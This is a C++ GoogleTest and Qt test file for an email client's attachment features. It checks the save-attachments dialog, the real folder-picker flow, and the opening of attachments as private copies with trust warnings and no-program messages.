TEST_F(SaveAttachments, SaveAttachmentsOffersTheStoredFilesOfTheMenusMessage) {
    TempFolder target;
    // The save dialog takes its folder from this setting, so the hook below has no need to fill
    // the folder box.
    store.values[{"Settings", "SaveFolder"}] = target.path();
    // Sizes are rounded up to whole KB: 1500 bytes show as 2 KB, and the 8 bytes of "contents" as
    // 1 KB.
    storeAttachment("box", "m1", "a.pdf", QByteArray(1500, 'x'));
    storeAttachment("box", "m1", "minutes (deleted).doc");
    preview(w.ListView2, "box", "m1", "a.pdf; gone.txt; minutes (deleted).doc");
    w.TabStrip1.select(kMailOutTab);
    QStringList rows;
    whenModalOpens([&rows](QWidget* dialog) {
        auto* save = qobject_cast<frmSaveAttachments*>(dialog);
        if (!save) {
            ADD_FAILURE() << "not the save dialog";
            static_cast<QDialog*>(dialog)->reject();
            return;
        }
        for (int i = 0; i < save->lAttach->count(); ++i)
            rows.append(save->lAttach->item(i)->text());
        save->lAttach->selectAll();
        save->Command2->click();
    });
    // The three attachments take items 0 to 2, the missing "gone.txt" included, which puts this
    // entry at 4. The dialog itself leaves "gone.txt" out and offers two rows.
    w.mnuAttachmentsTop[4].click(); // "Save Attachments"
    EXPECT_EQ(rows, QStringList({" a.pdf (2 KB)", " minutes (deleted).doc (1 KB)"}));
    EXPECT_EQ(readBytes(target.file("a.pdf")).size(), 1500);
    EXPECT_TRUE(QFile::exists(target.file("minutes (deleted).doc")));
}

TEST_F(SaveAttachments, TheRealBoxesAskForAFolderAndTheSaveGoesOnWithIt) {
    // For this test the fixture's recording dialogs give way to the real Qt ones, so `dialogs`
    // sees nothing and the boxes have to be answered through modal hooks.
    platform::ScopedService<platform::Dialogs> real{platform::defaultService<platform::Dialogs>()};
    TempFolder target;
    frmSaveAttachments dialog;
    dialog.Initalise(oneAttachment("a.doc", storeAttachment("box", "m1", "a.doc")), {" a.doc"});
    dialog.show();
    dialog.lAttach->selectAll();
    dialog.txtFolder->clear();
    QString message;
    QString pickerTitle;
    // The captures are by reference, which works because both hooks run inside the Command2 click
    // below, while these locals are alive.
    whenModalOpens([&](QWidget* box) {
        // This is the object name Qt gives the text label inside a QMessageBox. If it is not
        // found, the message stays empty and the check below fails instead of a null pointer being
        // used.
        message = box->findChild<QLabel*>("qt_msgbox_label")
                      ? box->findChild<QLabel*>("qt_msgbox_label")->text()
                      : QString();
        // The second hook is set before Return closes the first box, because the picker opens
        // straight afterwards within the same click, leaving no later chance to prepare for it.
        whenModalOpens([&](QWidget* picker) {
            pickerTitle = picker->windowTitle();
            auto* files = qobject_cast<QFileDialog*>(picker);
            if (!files) {
                ADD_FAILURE() << "not a folder box";
                static_cast<QDialog*>(picker)->reject();
                return;
            }
            files->setDirectory(target.path());
            files->selectFile(target.path());
            // QFileDialog declares its own accept as protected, so it is called through QDialog,
            // where it is public. The call is virtual and still runs the file dialog's version.
            static_cast<QDialog*>(files)->accept();
        });
        QTest::keyClick(box, Qt::Key_Return);
    });
    dialog.Command2->click();
    EXPECT_EQ(message, "Please select a folder to save the files into!");
    EXPECT_EQ(pickerTitle, "  Change Attachments Folder");
    // Both sides are cleaned so that a trailing slash or a doubled separator does not count as a
    // difference.
    EXPECT_EQ(QDir::cleanPath(dialog.txtFolder->text()), QDir::cleanPath(target.path()));
    EXPECT_TRUE(QFile::exists(target.file("a.doc")));
    EXPECT_FALSE(dialog.isVisible());
}

namespace {

using WindowsAsMetOpenIt = Attachments;

// The file a program was given, read back.
QString openedPath(const FakeShellOpen& shell, int i) {
    // value() gives an empty pair for an index that is not there, so a missing opening ends in a
    // failed comparison instead of an access beyond the list.
    return QDir(shell.opened.value(i).first).filePath(shell.opened.value(i).second);
}

TEST_F(WindowsAsMetOpenIt, AProgramGetsACopyAndNoProgramIsToldByName) {
    const QString stored = storeAttachment("box", "m1", "plan.pdf", "the plan");
    preview(w.ListView2, "box", "m1", "plan.pdf");
    // The order of the two ways matters. The first leaves "Always ask" ticked, so nothing is
    // trusted yet; the second then stores the trust. The other way round no warning would open,
    // and its prepared answer would be left waiting.
    const struct {
        const char* how;
        bool trusted;
    } ways[] = {{"through the warning", false}, {"a trusted type", true}};
    for (int i = 0; i < 2; ++i) {
        SCOPED_TRACE(ways[i].how);
        if (ways[i].trusted)
            store.values[{"Attachments", "pdf"}] = "True";
        else
            answerWarning(true, true);
        dialogs.shown.clear();
        w.mnuAttachmentsTop[0].click();
        ASSERT_EQ(shell.opened.size(), i + 1);
        const QString copy = openedPath(shell, i);
        EXPECT_EQ(QFileInfo(copy).fileName(), "plan.pdf");
        // The program is given a file under the private work folder with the attachment's own
        // name, so its window title and type lookup are right while the stored file stays out of
        // its reach.
        EXPECT_TRUE(copy.startsWith(platform::privateWorkFolder() + "/")) << copy.toStdString();
        EXPECT_EQ(readBytes(copy), "the plan");
        // A viewer that saves changes its copy only.
        QFile changed(copy);
        ASSERT_TRUE(changed.open(QIODevice::WriteOnly));
        changed.write("scribbled");
        changed.close();
        EXPECT_EQ(readBytes(stored), "the plan");

        // The opening hands the shell a callback for the case that no program is found. The double
        // keeps it, and the test calls it after the click has returned, as a late report from the
        // desktop would. It is checked first because an empty callback cannot be called.
        ASSERT_TRUE(shell.noProgram.value(i));
        shell.noProgram[i]();
        EXPECT_EQ(dialogs.messages(),
                  QStringList{"There is no program on this desktop to open 'plan.pdf'."});
        EXPECT_EQ(dialogs.shown.value(0).style, platform::vbExclamation);
    }
    EXPECT_NE(openedPath(shell, 0), openedPath(shell, 1)); // each opening its own copy
}

TEST_F(WindowsAsMetOpenIt, AnOpenerThatCannotStartIsToldByNameToo) {
    store.values[{"Attachments", "pdf"}] = "True";
    storeAttachment("box", "m1", "plan.pdf");
    preview(w.ListView2, "box", "m1", "plan.pdf");
    // Here the failure is the result of the opening itself, so the message must appear during the
    // click, without the test calling noProgram. The user reads the same text either way.
    shell.result = 31;
    w.mnuAttachmentsTop[0].click();
    EXPECT_EQ(dialogs.messages(),
              QStringList{"There is no program on this desktop to open 'plan.pdf'."});
}

} // namespace
